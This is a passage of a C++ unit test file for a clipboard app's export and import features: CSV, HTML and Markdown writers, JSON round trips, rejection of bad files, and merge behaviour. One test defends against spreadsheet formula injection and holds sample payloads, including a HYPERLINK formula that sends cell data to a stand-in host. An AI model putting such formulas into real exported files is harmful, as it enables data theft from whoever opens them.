// Export writers (exact bytes), the JSON round trip, bad import files and the import merge:
// one row per id, slices bounded by time, saves that fail.

#include "TempAppStore.h"

#include "Marbletab/Models/ModelConversion.h"
#include "Marbletab/Persistence/ExportImportManager.h"
#include "Marbletab/Persistence/HistorySearchIndex.h"
#include "Marbletab/Persistence/ImportMerge.h"
#include "Marbletab/Persistence/PersistenceSaveRecovery.h"
#include "Marbletab/Persistence/SnippetManager.h"
#include "Marbletab/Persistence/StorageManager.h"
#include "Platform/ObjectStore/StoreEngine.h"
#include "Platform/Paths.h"
#include "support/WaitUntil.h"

#include <QFile>
#include <QFileInfo>
#include <QRegularExpression>

#include <gtest/gtest.h>

#include <sqlite3.h>

#include <algorithm>

#include <sys/stat.h>

using namespace platform;
using Items = ExportImportManager::Items;

namespace {

// A fixed day in UTC keeps the expected bytes the same in each time zone: at(9, 41) is written as
// 09:41:00Z in the CSV.
QDateTime at(int hour, int minute)
{
    return QDateTime(QDate(2026, 12, 13), QTime(hour, minute), Qt::UTC);
}

std::shared_ptr<ClipboardItem> item(const QString& content, const QString& type, QStringList tags = {},
                                    bool pinned = false)
{
    // The constructor accepts only a ContentType, so the type is overwritten as raw text
    // afterwards. That lets a test use names outside the enum, such as "weird" or "Code". The id
    // is random, and tests that expect it in the output read it back from the item.
    auto made = std::make_shared<ClipboardItem>(QUuid::createUuid(), content, ContentType::text, at(9, 41));
    made->setContentTypeRaw(type);
    made->setTags(std::move(tags));
    made->setIsPinned(pinned);
    return made;
}

QByteArray readAll(const QString& path)
{
    QFile file(path);
    // An ASSERT needs a function returning void, so a failed open is recorded here and the caller
    // goes on with empty bytes.
    EXPECT_TRUE(file.open(QIODevice::ReadOnly)) << path.toStdString();
    return file.readAll();
}

// Members are built from top to bottom and destroyed in reverse. The two managers hold pointers to
// the container's main context and to recovery, so both must stay declared above them.
struct Stores {
    TempStore store;
    std::unique_ptr<ModelContainer> container = store.open();
    // The first argument is left empty, so saves take the default path; the second counts how
    // often a failing save is reported. The callback keeps this, so a Stores must stay at its
    // address.
    PersistenceSaveRecovery recovery{{}, [this](ModelContext&) { ++reports; }};
    StorageManager history{&container->mainContext(), &recovery};
    SnippetManager library{&container->mainContext(), &recovery};
    int reports = 0;

    // The manager reaches the stores through functions that capture this, so it must not be used
    // after its Stores is gone. Which Stores made it decides which database an import goes into.
    ExportImportManager manager(const QString& folder)
    {
        return ExportImportManager(folder, {.historyStore = [this]() -> StorageManager& { return history; },
                                            .libraryStore = [this]() -> SnippetManager& { return library; },
                                            .currentStatistics = [] {
                                                // Seven is a marker: when a test finds it in an
                                                // imported file, the statistics came from this
                                                // function.
                                                ClipboardStatistics stats;
                                                stats.totalClipboards = 7;
                                                return std::optional(stats);
                                            }});
    }
};

// The whole merge, slice after slice as the import runs it, while its saves succeed.
std::unique_ptr<ImportMerge> mergeAll(const ExportImportManager& manager, const ClipboardExport& data)
{
    std::unique_ptr<ImportMerge> merge = manager.beginMerge(data);
    // Without the isSaved check this loop would spin forever on a failing save, because such a
    // merge adds nothing more and so cannot finish. The merge is returned so that callers can read
    // its counts.
    while (!merge->isFinished() && merge->isSaved())
        merge->runSlice(std::chrono::milliseconds(25));
    return merge;
}

ClipboardExport exportOf(QList<ClipboardItemDTO> items, QList<SnippetDTO> snippets = {})
{
    // Only items and snippets are filled in; the parts after them stay empty.
    return ClipboardExport(ClipboardExport::currentVersion, QDateTime::currentDateTimeUtc(), std::move(items),
                           std::move(snippets), {}, std::nullopt);
}

QStringList storedContents(ModelContext& context)
{
    QStringList contents;
    for (const auto& row : savedRows<ClipboardItem>(context))
        contents << row->content();
    // Sorting makes the result independent of the order in which rows are read, so expected lists
    // must be written in sorted order too, "also mine" before "mine".
    contents.sort();
    return contents;
}

} // namespace

TEST(ExportWriters, CSVIsExactAndQuotesContentAndTags)
{
    auto a = item(QStringLiteral("say \"hi\"\nthere"), QStringLiteral("email"), {QStringLiteral("a\"b"), QStringLiteral("c")}, true);
    auto b = item(QStringLiteral("plain"), QStringLiteral("nonsense"));
    // The CSV writes ids in upper case without braces, unlike QUuid's default text.
    const QString idA = a->id().toString(QUuid::WithoutBraces).toUpper();
    const QString idB = b->id().toString(QUuid::WithoutBraces).toUpper();
    // Quotes are doubled and a line break stays inside the quoted cell. Tags are joined with a
    // semicolon before quoting, so a"b and c become one cell, "a""b;c". An unknown type is written
    // as "text", and an item without tags still gets a pair of quotes.
    EXPECT_EQ(ExportImportManager::csvText({a, b}),
              (QStringLiteral("ID,Type,Content,Timestamp,Pinned,Tags\n") + idA +
               QStringLiteral(",email,\"say \"\"hi\"\"\nthere\",2026-12-13T09:41:00Z,true,\"a\"\"b;c\"\n") + idB +
               QStringLiteral(",text,\"plain\",2026-12-13T09:41:00Z,false,\"\"\n"))
                  .toUtf8());
    // An empty history is not an error: the header and its line break are still written.
    EXPECT_EQ(ExportImportManager::csvText({}), QByteArray("ID,Type,Content,Timestamp,Pinned,Tags\n"));
}

TEST(ExportWriters, CSVCellsASpreadsheetWouldRunStayTextAndJSONKeepsThem)
{
    // A cell starting with any of these is a formula to a spreadsheet; the apostrophe makes it text.
    const struct {
        // The text is what was copied, and the cell is the whole quoted CSV cell. The apostrophe
        // goes inside the quotes, so +1+2 becomes "'+1+2". The last three rows are
        // counterexamples: an equals sign in the middle or after a space, and empty text, get no
        // apostrophe, since only the first character decides.
        QString text;
        QString cell;
    } cases[] = {
        {QStringLiteral("=HYPERLINK(\"https://x.example/?\"&A1,\"open\")"),
         QStringLiteral("\"'=HYPERLINK(\"\"https://x.example/?\"\"&A1,\"\"open\"\")\"")},
        {QStringLiteral("+1+2"), QStringLiteral("\"'+1+2\"")},
        {QStringLiteral("-2+3"), QStringLiteral("\"'-2+3\"")},
        {QStringLiteral("@SUM(A1)"), QStringLiteral("\"'@SUM(A1)\"")},
        {QStringLiteral("\t=1"), QStringLiteral("\"'\t=1\"")},
        {QStringLiteral("\r=1"), QStringLiteral("\"'\r=1\"")},
        {QStringLiteral("a=b"), QStringLiteral("\"a=b\"")},
        {QStringLiteral(" =1"), QStringLiteral("\" =1\"")},
        {QString(), QStringLiteral("\"\"")},
    };
    for (const auto& c : cases) {
        // The same text serves as content and as the only tag, so one row checks both columns.
        auto copied = item(c.text, QStringLiteral("text"), {c.text});
        // Dropping the first section removes the header and leaves the item's row with its closing
        // line break.
        const QString row = QString::fromUtf8(ExportImportManager::csvText({copied})).section(QLatin1Char('\n'), 1);
        // The id and the type hold no comma, so the content starts at section 2. The section runs
        // to the end of the row, which keeps commas inside the content itself.
        EXPECT_TRUE(row.section(QLatin1Char(','), 2).startsWith(c.cell + QLatin1Char(','))) << "content: " << row.toStdString();
        EXPECT_TRUE(row.endsWith(QLatin1Char(',') + c.cell + QLatin1Char('\n'))) << "tags: " << row.toStdString();
    }

    // The JSON export is read back, never run: it keeps the text as it is.
    Stores stores;
    QTemporaryDir out;
    ExportImportManager manager = stores.manager(out.path());
    const auto written = manager.exportAs(ExportFormat::json, {item(cases[0].text, QStringLiteral("text"))},
                                          QStringLiteral("formula"));
    ASSERT_TRUE(written.ok());
    // This reads the file into records; putting them into a store is the separate work of a merge.
    const auto readBack = manager.importClipboardHistory(*written.value);
    ASSERT_TRUE(readBack.ok());
    EXPECT_EQ(readBack.value->items().front().content, cases[0].text);
}

TEST(ExportWriters, TextMarkdownAndHTMLLayouts)
{
    // The locale and the export time are passed in, so the machine's language and clock do not
    // affect the result. The expected dates come from dateText itself: this test fixes the layouts
    // around them, not the date format.
    const QLocale locale(QLocale::English, QLocale::UnitedStates);
    const QDateTime now = at(10, 0);
    const QString nowText = ExportImportManager::dateText(now, locale);
    const QString itemDate = ExportImportManager::dateText(at(9, 41), locale);
    auto url = item(QStringLiteral("https://x.org"), QStringLiteral("url"), {QStringLiteral("web"), QStringLiteral("<b>")}, true);

    EXPECT_EQ(ExportImportManager::plainText({}, now, locale),
              (QStringLiteral("Tovan Clipboard History\nExported: ") + nowText + QStringLiteral("\nTotal Items: 0\n") +
               QString(80, QLatin1Char('=')) + QStringLiteral("\n\n")).toUtf8());
    // The header was compared in full for the empty list, so only the item's block is checked
    // here. Its heading is in upper case, the tags are not escaped, and although the item is
    // pinned this block says nothing about it.
    EXPECT_TRUE(ExportImportManager::plainText({url}, now, locale)
                    .endsWith((QStringLiteral("[1] URL\nDate: ") + itemDate +
                               QStringLiteral("\nTags: web, <b>\n\nhttps://x.org\n\n") + QString(80, QLatin1Char('-')) +
                               QStringLiteral("\n\n")).toUtf8()));

    // Here the heading is "Url", not "URL", the pin has its own line, and the tag <b> stays
    // unescaped inside its code span.
    EXPECT_EQ(ExportImportManager::markdownText({url}, now, locale),
              (QStringLiteral("# Tovan Clipboard History\n\n**Exported:** ") + nowText +
               QStringLiteral("\n**Total Items:** 1\n\n---\n\n## 1. Url\n\n- **Date:** ") + itemDate +
               QStringLiteral("\n- **Type:** `url`\n- **Tags:** `web`, `<b>`\n- **Pinned** 📌\n\n### Content\n\n"
                              "https://x.org\n\n---\n\n")).toUtf8());

    const QByteArray html = ExportImportManager::htmlText({url}, now, locale);
    EXPECT_TRUE(html.startsWith("<!DOCTYPE html>\n<html>\n<head>\n    <meta charset=\"UTF-8\">\n"));
    // The sum is 28. A line break added or lost anywhere in the page changes it, even where the
    // checks below do not look.
    EXPECT_EQ(html.count('\n'), 21 + 1 + 4 + 2);
    EXPECT_TRUE(html.contains((QStringLiteral("        <p><strong>Exported:</strong> ") + nowText +
                               QStringLiteral("</p>\n        <p><strong>Total Items:</strong> 1</p>    <div class=\"item\">\n"))
                                  .toUtf8()));
    // The parts of an item follow each other without line breaks, and the tag <b> must come out as
    // text, not as an element.
    EXPECT_TRUE(html.contains("            <span class=\"item-type\">URL</span>\n        </div><div class=\"pinned\">📌 Pinned</div>"
                              "<div class=\"tags\"><span class=\"tag\">web</span><span class=\"tag\">&lt;b&gt;</span></div>"
                              "<div class=\"item-content\">https://x.org</div></div>    </div>\n</body>\n</html>"));
    // With no items, the total is followed directly by the closing tags, with no empty item block
    // between them.
    EXPECT_TRUE(ExportImportManager::htmlText({}, now, locale)
                    .endsWith("<p><strong>Total Items:</strong> 0</p>    </div>\n</body>\n</html>"));
    // The copied text already looks like an entity and must be displayed as typed, so its
    // ampersand is escaped as well. Were ampersands replaced after the quotes, the &quot; just
    // made would turn into &amp;quot;.
    auto escaped = item(QStringLiteral("&lt; \"q\" 'a'"), QStringLiteral("text"));
    EXPECT_TRUE(ExportImportManager::htmlText({escaped}, now, locale).contains("&amp;lt; &quot;q&quot; &#39;a&#39;"));
}

TEST(ExportWriters, MarkdownFenceOutgrowsBackticksInTheCode)
{
    const QLocale locale(QLocale::English, QLocale::UnitedStates);
    // The longest run of backticks is the four in the last line, so the fence needs five. A run in
    // the middle of a line counts as much as one that stands alone.
    auto code = item(QStringLiteral("a\n```\nb ```` c"), QStringLiteral("code"));
    const QByteArray md = ExportImportManager::markdownText({code}, at(10, 0), locale);
    EXPECT_TRUE(md.contains("\n`````\na\n```\nb ```` c\n`````\n\n")) << md.constData();
    // Without backticks in the code the fence keeps the usual three.
    auto plain = item(QStringLiteral("x"), QStringLiteral("code"));
    EXPECT_TRUE(ExportImportManager::markdownText({plain}, at(10, 0), locale).contains("\n```\nx\n```\n\n"));
    // Type names are case-sensitive, so "Code" is treated as plain text: it gets no fence and its
    // heading says "Text".
    auto capital = item(QStringLiteral("y"), QStringLiteral("Code"));
    const QByteArray notFenced = ExportImportManager::markdownText({capital}, at(10, 0), locale);
    EXPECT_FALSE(notFenced.contains("```"));
    EXPECT_TRUE(notFenced.contains("## 1. Text\n"));
}

TEST(ExportWriters, FileNamesAndPrivateFiles)
{
    EXPECT_EQ(ExportImportManager::baseName(1765619300.482913), QStringLiteral("Tovan_Export_1765619300.482913"));
    // A whole number keeps its ".0", so the name still has digits on both sides of a dot, as the
    // pattern for exported files below requires.
    EXPECT_EQ(ExportImportManager::baseName(1765619300.0), QStringLiteral("Tovan_Export_1765619300.0"));

    // Exports are the user's backups: the documents folder, not the runtime folder the desktop
    // empties at logout.
    EXPECT_EQ(ExportImportManager::shared().outputDirectory(), Paths::documentsDirectory());
    // XDG_RUNTIME_DIR must be set when this runs: each path starts with an empty prefix, so an
    // unset variable would fail the check.
    EXPECT_FALSE(ExportImportManager::shared().outputDirectory().startsWith(qEnvironmentVariable("XDG_RUNTIME_DIR")));

    Stores stores;
    QTemporaryDir documents;
    const QString folder = documents.filePath(QStringLiteral("Documents")); // created by the first export
    ExportImportManager manager = stores.manager(folder);
    // Each format goes through the same writing path, so the folder, the name and the permissions
    // are checked for each one.
    for (ExportFormat format : allExportFormats) {
        const auto written = manager.exportClipboardHistory({item(QStringLiteral("x"), QStringLiteral("text"))}, format);
        ASSERT_TRUE(written.ok()) << written.error.toStdString();
        const QFileInfo info(*written.value);
        EXPECT_EQ(info.path(), folder);
        EXPECT_TRUE(QRegularExpression(QStringLiteral("^Tovan_Export_\\d+\\.\\d+\\.") + fileExtension(format) + QLatin1Char('$'))
                        .match(info.fileName()).hasMatch()) << info.fileName().toStdString();
        struct stat st {};
        ASSERT_EQ(::stat(QFile::encodeName(*written.value).constData(), &st), 0);
        // The mask removes the file type bits. What remains must be read and write for the owner
        // alone, because an export holds everything the user copied.
        EXPECT_EQ(st.st_mode & 0777, 0600u) << toString(format).toStdString();
    }
    // Without a folder the export is refused with a message. The empty item list is not the cause,
    // since csvText accepts one.
    const auto refused = ExportImportManager(QString()).exportAs(ExportFormat::csv, {}, QStringLiteral("x"));
    EXPECT_FALSE(refused.ok());
    EXPECT_FALSE(refused.error.isEmpty());
}

TEST(ExportImport, JSONRoundTripMergesIntoTheStore)
{
    // One store writes the file and a second, empty one receives it, so the rows found at the end
    // can only have come through the file.
    Stores source;
    QTemporaryDir out;
    ExportImportManager exporter = source.manager(out.path());
    auto image = item(QStringLiteral("[Image]"), QStringLiteral("image"));
    // The first byte, 0x89, cannot start a UTF-8 character, so these bytes survive JSON only as
    // Base64. The length is given explicitly, which makes the array exactly eight bytes.
    image->setImageData(QByteArray("\x89PNG\r\n\x1a\n", 8));
    // Set only so that its absence after the import means something.
    image->setRtfData(QByteArray("{\\rtf1}"));
    // The unknown type passes through the file unchanged and becomes "text" only when the merge
    // makes a model from the record.
    auto odd = item(QStringLiteral("odd type"), QStringLiteral("weird"), {QStringLiteral("t")}, true);
    source.library.addSnippet(std::make_shared<Snippet>(QUuid::createUuid(), QStringLiteral("S"), QStringLiteral("{{a}}")));
    source.library.addCollection(std::make_shared<ClipboardCollection>(QUuid::createUuid(), QStringLiteral("G")));

    // The source library holds a snippet and a collection, yet an export without the two flags
    // must leave both out.
    const auto plain = exporter.exportAs(ExportFormat::json, {image, odd}, QStringLiteral("plain"));
    ASSERT_TRUE(plain.ok());
    const auto imported = exporter.importClipboardHistory(*plain.value);
    ASSERT_TRUE(imported.ok()) << imported.error.toStdString();
    EXPECT_TRUE(imported.value->snippets().isEmpty());
    EXPECT_TRUE(imported.value->collections().isEmpty());
    EXPECT_FALSE(imported.value->statistics());
    // Missing statistics leave out the key altogether; it is not written as null.
    EXPECT_FALSE(readAll(*plain.value).contains("\"statistics\""));

    // The two flags add what the plain export left out: the library and the statistics.
    const auto full = exporter.exportAs(ExportFormat::json, {image, odd}, QStringLiteral("full"), true, true);
    const auto everything = exporter.importClipboardHistory(*full.value);
    ASSERT_TRUE(everything.ok());
    ASSERT_TRUE(everything.value->statistics());
    EXPECT_EQ(everything.value->statistics()->totalClipboards, 7);
    EXPECT_EQ(everything.value->items()[1].contentType, QStringLiteral("weird"));

    Stores target;
    // A second of slack keeps a clock stored with less precision from failing the comparison
    // below.
    const QDateTime before = QDateTime::currentDateTimeUtc().addSecs(-1);
    ExportImportManager importer = target.manager(out.path());
    EXPECT_TRUE(mergeAll(importer, *everything.value)->isFinished());
    const auto again = mergeAll(importer, *everything.value);
    EXPECT_TRUE(again->isFinished());
    EXPECT_EQ(again->importedItems(), 0) << "twice: one row per id";
    // The file also repeats a snippet and a collection, but this count covers items only, hence
    // two and not four.
    EXPECT_EQ(again->skippedItems(), 2);
    auto items = savedRows<ClipboardItem>(target.container->mainContext());
    ASSERT_EQ(items.size(), 2u);
    for (const auto& stored : items) {
        // A record converted to a model has no cleanup clock, so the one found here was set by the
        // merge. An imported item's time for cleanup therefore starts at the import.
        ASSERT_TRUE(stored->cleanupClock());
        EXPECT_GE(*stored->cleanupClock(), before);
        EXPECT_FALSE(stored->rtfData());
        if (stored->id() == image->id()) {
            EXPECT_EQ(stored->imageData(), image->imageData());
        }
        if (stored->id() == odd->id()) {
            EXPECT_EQ(stored->contentTypeRaw(), QStringLiteral("text"));
            EXPECT_TRUE(stored->isPinned());
        }
    }
    // Still one snippet and one collection after two merges: the rule of one row per id holds for
    // the library too.
    EXPECT_EQ(target.library.snippets().size(), 1u);
    EXPECT_EQ(target.library.collections().size(), 1u);
    EXPECT_FALSE(target.library.collections().front()->isSystem());
}

TEST(ExportImport, BadFilesFailClearlyAndChangeNothing)
{
    Stores stores;
    QTemporaryDir dir;
    ExportImportManager manager = stores.manager(dir.path());
    // A correct export is the starting point, so the truncated and wrong type cases differ from a
    // readable file in just one way.
    const auto good = manager.exportAs(ExportFormat::json, {item(QStringLiteral("x"), QStringLiteral("text"))},
                                       QStringLiteral("good"));
    const QByteArray valid = readAll(*good.value);
    // A count written as text is still well-formed JSON, so this case gets past the parser and
    // must be refused when the fields are read. The pattern allows for spaces around the colon.
    const QByteArray wrongType = QString::fromUtf8(valid)
                                     .replace(QRegularExpression(QStringLiteral("\"useCount\"\\s*:\\s*0")),
                                              QStringLiteral("\"useCount\": \"0\""))
                                     .toUtf8();
    ASSERT_NE(wrongType, valid) << "the fixture must hold the replaced text";

    // The empty array is well-formed as well, but its top level is not the object that an export
    // is.
    const std::pair<const char*, QByteArray> cases[] = {
        {"not JSON", QByteArray("hello, world")},
        {"truncated", valid.left(valid.size() / 2)},
        {"wrong type", wrongType},
        {"empty", QByteArray()},
        {"array", QByteArray("[]")},
    };
    for (const auto& [name, bytes] : cases) {
        SCOPED_TRACE(name);
        const QString path = dir.filePath(QString::fromLatin1(name) + QStringLiteral(".json"));
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(bytes);
        // Closing writes out the buffered bytes. The manager opens the file by its path, and
        // without this it could find the file still empty.
        file.close();
        const auto result = manager.importClipboardHistory(path);
        EXPECT_FALSE(result.ok());
        EXPECT_FALSE(result.error.isEmpty());
    }

    // Huge: refused by size before anything is read (a sparse file costs no disk).
    const QString huge = dir.filePath(QStringLiteral("huge.json"));
    QFile file(huge);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    // One byte above the limit is enough to be refused.
    ASSERT_TRUE(file.resize(ExportImportManager::defaultMaxImportBytes + 1));
    file.close();
    const auto refused = manager.importClipboardHistory(huge);
    EXPECT_FALSE(refused.ok());
    EXPECT_TRUE(refused.error.contains(QStringLiteral("too large")));
    EXPECT_FALSE(manager.importClipboardHistory(dir.filePath(QStringLiteral("missing.json"))).ok());

    // What is not a regular file is refused before a byte is read: a pipe without a writer, an
    // endless device and a folder.
    const QString fifo = dir.filePath(QStringLiteral("pipe.json"));
    // Opening a pipe for reading waits for a writer, and none comes here. If the importer opened
    // the path before checking its kind, the test would hang instead of failing.
    ASSERT_EQ(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    for (const QString& path : {fifo, QStringLiteral("/dev/zero"), dir.path()}) {
        SCOPED_TRACE(path.toStdString());
        const auto notAFile = manager.importClipboardHistory(path);
        EXPECT_FALSE(notAFile.ok());
        EXPECT_TRUE(notAFile.error.contains(QStringLiteral("not a regular file")));
    }

    // The count looks for rows and hasChanges for inserts still waiting, so together they show
    // that no refused file left anything behind.
    EXPECT_EQ(stores.container->mainContext().fetchCount<ClipboardItem>(), 0);
    EXPECT_FALSE(stores.container->mainContext().hasChanges());
}

// A record whose id is stored already, or came earlier in the file, is skipped; the stored item
// keeps its own content.
TEST(ExportImport, ImportAddsOnlyRecordsWhoseIdIsNotStoredYet)
{
    const QUuid a = QUuid::createUuid();
    const QUuid b = QUuid::createUuid();
    const QUuid c = QUuid::createUuid();
    // Each record gets a given id with any content, which lets two records share an id and still
    // be told apart by their text.
    const auto record = [](const QUuid& id, const char* content) { return ClipboardItemDTO(id, QString::fromUtf8(content)); };
    struct Case {
        const char* name;
        QList<ClipboardItemDTO> saved;    // in the history before
        QList<ClipboardItemDTO> pending;  // inserted, its save not done yet
        // The files are imported one after the other into the same store, and importedAndSkipped
        // holds one pair for each, so both lists must have the same length.
        std::vector<QList<ClipboardItemDTO>> files;
        std::vector<std::pair<qsizetype, qsizetype>> importedAndSkipped;
        QStringList contents;
    };
    // In the second case the file holds a, b and then a twice more: two records are imported, two
    // are skipped, and the first content seen for an id wins. In the third case nothing is new, so
    // the import leaves the history as it was.
    const std::vector<Case> cases{
        {"the same file twice", {}, {}, {{record(a, "a"), record(b, "b")}, {record(a, "a"), record(b, "b")}},
         {{2, 0}, {0, 2}}, {"a", "b"}},
        {"a record repeated in the file", {}, {}, {{record(a, "a"), record(b, "b"), record(a, "a again"), record(a, "a")}},
         {{2, 2}}, {"a", "b"}},
        {"an export of the history itself", {record(a, "mine"), record(b, "also mine")}, {},
         {{record(a, "mine"), record(b, "also mine")}}, {{0, 2}}, {"also mine", "mine"}},
        {"a twin of a stored item", {record(a, "mine")}, {}, {{record(a, "imported"), record(c, "c")}}, {{1, 1}},
         {"c", "mine"}},
        {"an item whose save still waits", {}, {record(a, "waiting")}, {{record(a, "imported"), record(b, "b")}},
         {{1, 1}}, {"b", "waiting"}},
    };
    for (const Case& test : cases) {
        SCOPED_TRACE(test.name);
        Stores stores;
        ModelContext& context = stores.container->mainContext();
        for (const ClipboardItemDTO& saved : test.saved)
            context.insert(makeClipboardItem(saved));
        // The order separates the two groups: what was inserted before this save is stored, and
        // what follows is known to the context alone. The merge has to recognise ids of both
        // kinds.
        context.save();
        for (const ClipboardItemDTO& pending : test.pending)
            context.insert(makeClipboardItem(pending));
        const ExportImportManager manager = stores.manager(QString());
        for (size_t i = 0; i < test.files.size(); ++i) {
            const auto merge = mergeAll(manager, exportOf(test.files[i]));
            EXPECT_TRUE(merge->isFinished());
            EXPECT_EQ(std::make_pair(merge->importedItems(), merge->skippedItems()), test.importedAndSkipped[i]) << "file " << i;
        }
        // The waiting item is expected here as well, because a slice saves the whole context and
        // with it inserts made before the merge.
        EXPECT_EQ(storedContents(context), test.contents);
    }
}

// Between two slices the user brings an item back (an undone delete) that the file also holds: the
// next slice does not add it again.
TEST(ExportImport, AnItemStoredBetweenSlicesIsNotAddedAgain)
{
    Stores stores;
    const QUuid later = QUuid::createUuid();
    // The manager is a temporary that is gone after this statement, so a merge must not depend on
    // the manager that began it.
    const auto merge = stores.manager(QString()).beginMerge(exportOf(
        {ClipboardItemDTO(QUuid::createUuid(), QStringLiteral("first")), ClipboardItemDTO(later, QStringLiteral("imported"))}));
    // A nanosecond is spent at once, so the slice handles just the one record it is guaranteed.
    merge->runSlice(std::chrono::nanoseconds(1));
    ASSERT_EQ(merge->processedCount(), 1);
    stores.container->mainContext().insert(makeItem(QStringLiteral("brought back"), later));
    // The flush stores the returned item before the next slice starts. A merge that had collected
    // the known ids only once, at its beginning, would miss it and add a second row.
    ASSERT_TRUE(stores.history.flush());
    merge->runSlice(std::chrono::nanoseconds(1));
    EXPECT_TRUE(merge->isFinished());
    EXPECT_EQ(merge->skippedItems(), 1);
    EXPECT_EQ(storedContents(stores.container->mainContext()),
              (QStringList{QStringLiteral("brought back"), QStringLiteral("first")}));
}

// A slice adds records while its time and the save they will cost stay within the budget, at least
// one, and saves them once.
TEST(ExportImport, ASliceStopsWhenItsTimeIsSpent)
{
    Stores stores;
    int saves = 0;
    // Counting the signal tells one save per slice from one save per record, which the stored rows
    // alone could not show.
    QObject::connect(&stores.container->mainContext(), &ModelContext::didSave, [&] { ++saves; });
    QList<ClipboardItemDTO> records;
    for (int i = 0; i < 40; ++i)
        records.push_back(ClipboardItemDTO(QUuid::createUuid(), QString::number(i)));
    // Each look at the clock is a millisecond later.
    std::chrono::nanoseconds now{};
    // The merge is built directly because this constructor takes a clock. Time moves only when the
    // merge looks at it, so the result does not depend on how fast the machine is.
    ImportMerge merge(exportOf(records), stores.history, stores.library, [&] { return now += std::chrono::milliseconds(1); });

    merge.runSlice(std::chrono::milliseconds(10));
    // Ten looks at this clock use up ten milliseconds. How many records fit depends on the looks
    // each one takes and on the time set aside for the save, so the test gives bounds and no exact
    // count.
    EXPECT_GT(merge.processedCount(), 1);
    EXPECT_LT(merge.processedCount(), 10);
    EXPECT_EQ(saves, 1);
    // What was processed is also stored: a slice does not end with records that still wait for a
    // save.
    EXPECT_EQ(savedRows<ClipboardItem>(stores.container->mainContext()).size(), size_t(merge.processedCount()));
    merge.runSlice(std::chrono::nanoseconds(1));
    EXPECT_EQ(saves, 2) << "a slice whose time is gone still adds one record";

    int slices = 2;
    // The limit of 100 ends the test with a failure if a slice makes no progress.
    while (!merge.isFinished() && slices < 100) {
        merge.runSlice(std::chrono::milliseconds(10));
        ++slices;
    }
    EXPECT_TRUE(merge.isFinished());
    // The first slice took at most nine records and the second took one, so at least thirty are
    // left, too many for two more slices of this size.
    EXPECT_GT(slices, 4);
    EXPECT_EQ(merge.importedItems(), 40);
}

// The items' search index never merges its segments inside an import's saves: once a level held
// 32 segments a save merged it, and near the end of 100 000 items one save merged the whole index,
// holding the main thread for 5 to 8 s. It merges in steps between the slices instead, every
// level once the import ends; then a burst of saves with no pause merges a full level again.
TEST(ExportImport, AnImportNeverMergesTheSearchIndexInsideItsSaves)
{
    Stores stores;
    // The index has to exist before the first record is saved, because the segments counted below
    // are written by those saves.
    HistorySearchIndex::addTo(*stores.container);
    // Runs a query for a single number on the store's own connection. The statement must be
    // finalized: one left open after a row would keep its read going on the connection that the
    // saves use.
    const auto number = [&](const char* sql) {
        sqlite3_stmt* query = nullptr;
        sqlite3_prepare_v2(stores.container->engine().connection(), sql, -1, &query, nullptr);
        sqlite3_step(query);
        const int found = sqlite3_column_int(query, 0);
        sqlite3_finalize(query);
        return found;
    };
    // A segment can have several rows in this table, so the ids are counted without repeats.
    const auto segments = [&] { return number("SELECT count(DISTINCT segid) FROM \"ClipboardItem$grams_idx\""); };
    // The full-text index stores its settings by name in this table, so the limit can be read back
    // while the import and the merging after it run.
    const auto crisisMerge = [&] { return number("SELECT v FROM \"ClipboardItem$grams_config\" WHERE k = 'crisismerge'"); };
    QList<ClipboardItemDTO> records;
    for (int i = 0; i < 80; ++i)
        records.push_back(ClipboardItemDTO(QUuid::createUuid(), QStringLiteral("imported text %1").arg(i)));
    // One record a slice: each slice's save writes a segment.
    std::chrono::nanoseconds now{};
    // Held by pointer so that the test can destroy the merge before it waits for the index to
    // finish.
    auto merge = std::make_unique<ImportMerge>(exportOf(records), stores.history, stores.library,
                                               [&] { return now += std::chrono::milliseconds(1); });
    // Seventy slices go well past 32 on purpose: a save that merged a full level would make the
    // count fall behind the slice number. Ten of the 80 records are left for the loop further
    // down.
    for (int slice = 1; slice <= 70; ++slice) {
        merge->runSlice(std::chrono::nanoseconds(1));
        ASSERT_EQ(segments(), slice) << "a save merged the index";
    }
    // Between slices the index merges in steps.
    EXPECT_TRUE(testsupport::waitUntil([&] { return segments() < 16; }));
    while (!merge->isFinished())
        merge->runSlice(std::chrono::milliseconds(25));
    // The merge is destroyed before the wait, so the remaining index work must go on without it.
    merge.reset();
    EXPECT_TRUE(testsupport::waitUntil([&] { return segments() == 1 && crisisMerge() == 32; }))
        << "every level merged after the import, then saves may merge again";

    // The peak over all saves is kept, because a merge lowers the count again and the last value
    // alone could hide a level that had grown too far.
    int most = 0;
    for (int i = 0; i < 40; ++i) {
        stores.container->mainContext().insert(item(QStringLiteral("copied %1").arg(i), QStringLiteral("text")));
        // Saving after each insert gives each item its own segment. Forty of them are more than
        // the limit of 32, so at least one of these saves has to merge.
        stores.container->mainContext().save();
        most = std::max(most, segments());
    }
    EXPECT_LE(most, 32) << "a burst of copies after the import merges a full level inside a save";
}

// Saves that fail during a merge: reported once, the slice's work kept, nothing more added while
// they fail; once a save succeeds the rest comes in, and the item the user already had under the
// same id is kept.
TEST(ExportImport, AFailingSaveHoldsTheMergeBackAndLosesNothing)
{
    Stores stores;
    ModelContext& context = stores.container->mainContext();
    const QUuid shared = QUuid::createUuid();
    context.insert(makeItem(QStringLiteral("mine"), shared));
    context.save();

    // The order of the records matters: with one record a slice, the twin comes first, then
    // "first", and "second" is the one that must wait.
    const auto merge = stores.manager(QString()).beginMerge(exportOf(
        {ClipboardItemDTO(shared, QStringLiteral("imported")), ClipboardItemDTO(QUuid::createUuid(), QStringLiteral("first")),
         ClipboardItemDTO(QUuid::createUuid(), QStringLiteral("second"))}));
    // Far more failures than the test has writes, so saves keep failing until the count is set
    // back to zero.
    stores.container->setFailNextWrites(1000);
    merge->runSlice(std::chrono::nanoseconds(1)); // the twin: skipped
    merge->runSlice(std::chrono::nanoseconds(1)); // "first": its save fails
    EXPECT_FALSE(merge->isSaved());
    EXPECT_EQ(stores.reports, 1);
    EXPECT_TRUE(stores.recovery.isFailing(context));
    // These slices have plenty of time, so if "second" stays out, the failing save is what holds
    // it back, not the budget.
    for (int i = 0; i < 3; ++i)
        merge->runSlice(std::chrono::milliseconds(25));
    EXPECT_EQ(merge->processedCount(), 2) << "nothing more while the save fails";
    EXPECT_EQ(stores.reports, 1);

    stores.container->setFailNextWrites(0);
    // The limit turns a merge that stays stuck into a failed assertion below, not an endless loop.
    for (int slice = 0; slice < 10 && !merge->isFinished(); ++slice)
        merge->runSlice(std::chrono::milliseconds(25));
